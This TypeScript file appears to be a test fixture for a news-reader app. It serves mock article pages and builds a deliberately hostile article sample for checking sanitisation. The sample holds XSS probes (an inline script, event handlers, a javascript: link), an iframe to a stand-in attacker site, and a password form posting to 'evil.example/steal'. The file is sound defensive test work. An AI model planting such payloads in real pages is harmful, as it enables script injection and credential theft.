import { type Context, Hono } from 'hono';

/**
 * The sources' own article pages, as the readers' web view shows them: a page per item that
 * any site may frame, and the same page refusing every frame, as some sources' pages do.
 */
export const NEWS_PAGES_PATH = '/news-pages/';
export const NO_FRAME_SUFFIX = '/no-frame';

/** The address of an item's page on the host mounted at `mountPath`. */
export const newsPageLink = (origin: string, mountPath: string, id: number | string) =>
  new URL(`${mountPath}${NEWS_PAGES_PATH}${encodeURIComponent(String(id))}`, origin).href;

/**
 * A syndicated article that tries everything an article must not do in the app: run script
 * by element, handler and link, embed a foreign page, take a password and restyle the page.
 * Active code in it sets `window.ran`.
 */
export function hostileArticleHtml(pageLink: string, imageBase: string): string {
  return [
    `<figure><img src="${imageBase}feed-1.svg" height="360" width="640"><figcaption>Lead picture</figcaption></figure>`,
    '<p>The valley’s new ring road opened to traffic on Sunday, officials said.</p>',
    '<script>window.ran = "script"</script>',
    `<p><img src="${imageBase}feed-2.svg" HEIGHT="200" onerror="window.ran = 'onerror'" onload="window.ran = 'onload'"></p>`,
    '<p><a href="javascript:window.ran = \'link\'">Tap for more</a></p>',
    '<iframe src="https://evil.example/login" width="560" height="315"></iframe>',
    '<form action="https://evil.example/steal"><input type="password" name="p"><button>Sign in</button></form>',
    '<div style="position:fixed;inset:0;background:red">Covered</div>',
    '<h2>What changes</h2>',
    '<table><tr><th>Route</th><th>Minutes</th></tr><tr><td>Kalanki–Koteshwor</td><td>25</td></tr></table>',
    `<p>Read the <a href="${pageLink}">source’s full report</a> or write to <a href="mailto:desk@example.com">the desk</a>.</p>`,
  ].join('');
}

const escapeHtml = (text: string) => text.replace(/[&<>"']/g, (c) => `&#${c.charCodeAt(0)};`);

function articlePage(id: string): string {
  return (
    '<!doctype html><html lang="en"><head><meta charset="utf-8">' +
    '<meta name="viewport" content="width=device-width, initial-scale=1">' +
    `<title>Article ${escapeHtml(id)}</title></head><body style="font-family:sans-serif;padding:16px">` +
    `<h1>Source page of article ${escapeHtml(id)}</h1>` +
    '<p>This is the news source’s own page of the article.</p>' +
    // The id comes from the address as typed: written as a path segment, so that no id
    // ("javascript:…", "//elsewhere") turns the link into a script or another site.
    `<p><a href="${escapeHtml(encodeURIComponent(id))}/more">More from the source</a></p></body></html>`
  );
}

function servePage(c: Context, id: string, refuseFrames: boolean) {
  // The readers ask the page whether it may be framed before framing it.
  c.header('Access-Control-Expose-Headers', 'X-Frame-Options, Content-Security-Policy');
  if (refuseFrames) {
    c.header('X-Frame-Options', 'DENY');
    c.header('Content-Security-Policy', "frame-ancestors 'none'");
  }
  return c.html(articlePage(id));
}

export function createNewsPagesHost(): Hono {
  const host = new Hono();
  host.get(`${NEWS_PAGES_PATH}:id${NO_FRAME_SUFFIX}`, (c) => servePage(c, c.req.param('id'), true));
  host.get(`${NEWS_PAGES_PATH}:id/more`, (c) => servePage(c, `${c.req.param('id')} (more)`, false));
  host.get(`${NEWS_PAGES_PATH}:id`, (c) => servePage(c, c.req.param('id'), false));
  return host;
}
